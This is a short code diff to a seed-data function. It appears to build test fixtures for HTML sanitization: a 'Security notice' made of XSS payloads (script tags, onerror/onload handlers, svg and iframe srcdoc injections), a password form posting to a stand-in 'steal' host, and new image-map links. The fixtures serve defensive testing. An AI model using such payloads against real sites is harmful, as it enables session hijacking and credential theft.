@@ -239,7 +239,8 @@ export function createSeed(now = new Date()) {
   addNotice('anna', 'product', 1, 'Security notice',
     '<p>Please read <b>carefully</b>.</p>'
     + '<script>window.__xss = "script"</script>'
-    + '<img src="/uploads/notice/firmware.png" alt="shield" onerror="window.__xss = \'img\'" onload="window.__xss = \'load\'">'
+    + '<img src="/uploads/notice/firmware.png" alt="shield" id="Capacitor" usemap="#offer" onerror="window.__xss = \'img\'" onload="window.__xss = \'load\'">'
+    + '<map name="offer"><area shape="rect" coords="0,0,8,8" href="/evil" alt="corner"><area shape="default" href="http://127.0.0.1:9/offer" alt="offer"></map>'
     + '<svg onload="window.__xss = \'svg\'"><script>window.__xss = "svg script"</script></svg>'
     + '<iframe srcdoc="<script>parent.__xss = 1</script>"></iframe>'
     + '<form action="https://example.invalid/steal"><input name="password" placeholder="password"><button>Send</button></form>'
